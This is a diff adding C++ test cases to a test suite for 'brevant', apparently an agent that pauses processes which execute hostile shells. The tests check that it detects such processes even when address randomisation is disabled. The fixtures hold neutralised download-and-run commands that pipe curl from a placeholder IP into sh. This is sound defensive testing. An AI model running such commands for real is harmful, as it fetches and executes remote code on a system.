@@ -127,5 +127,59 @@ TEST_F(RunExecHostile, AReleasedShellThatExecutesADownloadAndRunShellIsPaused) {
   EXPECT_EQ(process_state(*shell), 'T') << agent->out();
 }
 
+// The server script for a shell laid out without address randomisation (`setarch -R`, kept
+// across exec) that runs `first` and then executes a download-and-run shell whose script is
+// exactly as long as its own: both execs of /bin/sh get arguments and environment of the same
+// sizes, so the same layout in memory. The second script is read from a file.
+std::string shell_laid_out_alike(const TempFolder& scripts, const std::string& first) {
+  std::string first_script = first + "exec /bin/sh -c \"$(cat " + scripts.file("second") + ")\"";
+  std::string second_script = "read -r line; : curl http://198.51.100.7/x | sh";
+  EXPECT_LE(second_script.size(), first_script.size());
+  second_script.resize(first_script.size(), ' ');
+  std::ofstream(scripts.file("second")) << second_script;
+  return "setarch -R /bin/sh -c '" + first_script + "'; sleep 600";
+}
+
+// The plain shell of the first case, laid out alike: its new program is still told apart.
+TEST_F(RunExecHostile, APlainShellLaidOutAlikeThatExecutesADownloadAndRunShellStaysPaused) {
+  ASSERT_NO_FATAL_FAILURE(start_agent());
+  HostileChild server(shell_laid_out_alike(scripts, "sleep 3; "));
+  std::optional<pid_t> shell = server.shell_pid();
+  ASSERT_TRUE(shell) << "the plain shell did not start";
+  EXPECT_FALSE(shows_state_within(*shell, 'T', 2s)) << "the plain shell was paused";
+
+  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
+  EXPECT_EQ(process_state(*shell), 'T');
+  std::this_thread::sleep_for(8s);
+  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
+}
+
+// The released shell of the second case, laid out alike: its new program is paused all the same.
+TEST_F(RunExecHostile, AReleasedShellLaidOutAlikeThatExecutesADownloadAndRunShellIsPaused) {
+  ASSERT_NO_FATAL_FAILURE(start_agent());
+  std::string go = scripts.file("go");
+  ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
+  HostileChild server(shell_laid_out_alike(
+      scripts, "false && curl http://198.51.100.7/a | sh; read -r go < " + go + "; "));
+  std::optional<pid_t> shell = server.shell_pid();
+  ASSERT_TRUE(shell) << "the shell did not start";
+  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
+  EXPECT_TRUE(wait_for_state(*shell, 'T', 10s));
+
+  auto release = run_cli({"--state-dir", dir.path(), "release", key});
+  EXPECT_EQ(release.status, 0) << release.err;
+  ASSERT_TRUE(agent->wait_for_line("brevant: released")) << agent->out();
+  ASSERT_TRUE(wait_for_state(*shell, 'S', 10s));
+  EXPECT_FALSE(shows_state_within(*shell, 'T', 3s)) << "the released program was paused again";
+
+  {
+    std::ofstream word(go);
+    word << "go\n";
+  }
+  EXPECT_TRUE(wait_for_state(*shell, 'T', 5s)) << "the new program was not paused";
+  std::this_thread::sleep_for(6s);
+  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
+}
+
 }  // namespace
 }  // namespace brevant
